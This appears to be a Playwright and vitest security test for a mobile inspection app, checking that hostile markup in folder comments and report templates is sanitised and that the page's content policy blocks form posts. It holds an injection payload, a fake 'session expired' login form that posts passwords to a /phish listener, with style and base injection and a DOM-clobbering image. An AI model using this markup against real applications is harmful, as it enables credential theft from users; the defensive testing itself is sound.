import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Locator, Page } from 'playwright-core';
import { newPhonePage, screenshotPath, useServedApp } from '../support/browser';
import { expectAccessible } from '../support/axe';
import { reportListXml, startSimulatedBackend, type RunningBackend } from '../backend';
import { SyncFeeds } from '../backend/feeds';
import { fullSyncThroughApp, installClock } from '../support/fullsync';
import { downloadReportTemplates, mapDataset } from './mapflow';

const PASSWORD = 'Secret&+=%#1';
/** What the hostile markup would paint the page with, were its style sheet kept. */
const HOSTILE_RED = 'rgb(255, 0, 0)';

/** Markup that asks for a password and posts it to `listener`, restyles the app and names a global. */
const hostileMarkup = (listener: string, title: string) =>
  `<style>body { background: ${HOSTILE_RED} !important; }</style><base href="${listener}/">` +
  `<form action="${listener}/phish" method="post"><p>${title}: your session expired. Log in again.</p>` +
  '<input name="user" value="JSMITH"><input name="pw" type="password"><select name="s"><option>a</option></select>' +
  '<textarea name="t"></textarea><button>Log in</button></form>' +
  '<p><b>Bold</b> <i>italic</i> <u>under</u><br><span class="note">a span</span></p><ul><li>listed</li></ul>' +
  '<table><tbody><tr><td>cell</td></tr></tbody></table>' +
  `<img id="google" name="google" alt="logo" src="data:image/png;base64,AAAA"><a href="${listener}/more">more</a>`;

/** Everything a form could send with, or restyle or rebase the page with. */
const ACTIVE = 'form, input, button, select, textarea, option, style, base, link, meta, script';

describe('hostile server markup in comments and report templates', () => {
  const served = useServedApp();
  let running: RunningBackend;
  let listener: Server;
  let listenerUrl = '';
  const received: string[] = [];

  beforeAll(async () => {
    // Where the hostile forms would post: a server on loopback that records what reaches it.
    listener = createServer((req, res) => {
      received.push(`${req.method} ${req.url}`);
      res.end('ok');
    });
    await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
    listenerUrl = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;

    running = await startSimulatedBackend({
      tenants: [{ code: 'CVLB', description: 'Beta City' }],
      reportTemplates: reportListXml(
        ['Site Visit', 'Hostile Notice'].map((reportname) => ({
          foldertype: 'BLD',
          processcode: '31',
          reportname,
          reportdescription: reportname,
          displayflag: 'Y',
          reportType: 'standard',
          reporttemplate: `<div class="content"><h2>${reportname}</h2>${hostileMarkup(listenerUrl, 'Report')}<p class="bound">{{reportVar.selectReportName}}</p></div>`,
        })),
      ),
    });
    const data = mapDataset();
    // The comment of the first folder is the hostile markup.
    const comment = data.rows('foldercomment').find((r) => r.folderrsn === '7001')!;
    comment.comments = hostileMarkup(listenerUrl, 'Comment');
    new SyncFeeds(data, running.login).install(running.backend);
  });
  afterAll(async () => {
    await running?.stop();
    await new Promise((resolve) => listener?.close(resolve));
  });

  /** The markup as shown: text formatting kept; no form, control, style or base; names that stand for no global; links outside. */
  async function expectDefused(page: Page, shown: Locator): Promise<void> {
    await shown.getByText('your session expired').waitFor();
    expect(await shown.locator(ACTIVE).count()).toBe(0);
    expect(await shown.locator('b, i, u, br, span.note, ul > li, table td').count()).toBe(7);
    expect(await shown.locator('img').getAttribute('id')).toBe('user-content-google');
    const link = shown.getByRole('link', { name: 'more' });
    expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
    // Nowhere in the page: no base address, nothing standing in for the maps global, the app's own colours.
    expect(await page.locator('base, form[action^="http://127.0.0.1"]').count()).toBe(0);
    expect(await page.evaluate(() => typeof (window as unknown as { google?: unknown }).google)).toBe('undefined');
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(HOSTILE_RED);
  }

  it('shows a comment and a report with their formatting and nothing that could post, restyle or rebase the page', async () => {
    const { context, page } = await newPhonePage(served.browser);
    await installClock(page);
    await fullSyncThroughApp(page, served.url, running.url, 'jsmith', PASSWORD);
    await page.getByRole('button', { name: 'Ok' }).click();
    await downloadReportTemplates(page, running.url);

    await page.getByRole('list', { name: 'Inbox' }).getByRole('listitem').filter({ hasText: '30001' }).locator('.row-body').click();
    const overlay = page.getByRole('region', { name: 'Folder detail' });
    await overlay.getByRole('region', { name: 'Inspection result' }).waitFor({ timeout: 20000 });
    await overlay.getByRole('tab', { name: /^Comment/ }).click();
    const comment = overlay.getByRole('region', { name: 'Comments' }).locator('.folder-comment td').first();
    await expectDefused(page, comment);
    await page.screenshot({ path: screenshotPath('hostile-comment') });
    await expectAccessible(page, 'hostile comment');

    await overlay.getByRole('tab', { name: /^Report/ }).click();
    await overlay.getByRole('button', { name: 'Preview Hostile Notice' }).click();
    const report = overlay.getByTestId('report-page').locator('.report-body');
    await expectDefused(page, report);
    // The template's bindings still fill in.
    expect(await report.locator('.bound').innerText()).toMatch(/Hostile Notice$/);
    await page.screenshot({ path: screenshotPath('hostile-report'), fullPage: true });
    await expectAccessible(page, 'hostile report');

    // A form that got into the page anyway cannot send: the page's policy stops its submission.
    const blocked = await page.evaluate(
      (action) =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true });
          const form = document.createElement('form');
          form.method = 'post';
          form.action = action;
          const field = document.createElement('input');
          field.name = 'pw';
          field.value = 'typed secret';
          form.append(field);
          document.body.append(form);
          form.submit();
        }),
      `${listenerUrl}/phish`,
    );
    expect(blocked).toBe('form-action');
    expect(page.url()).toMatch(/#\/main$/);
    expect(received).toEqual([]);
    await context.close();
  });
});
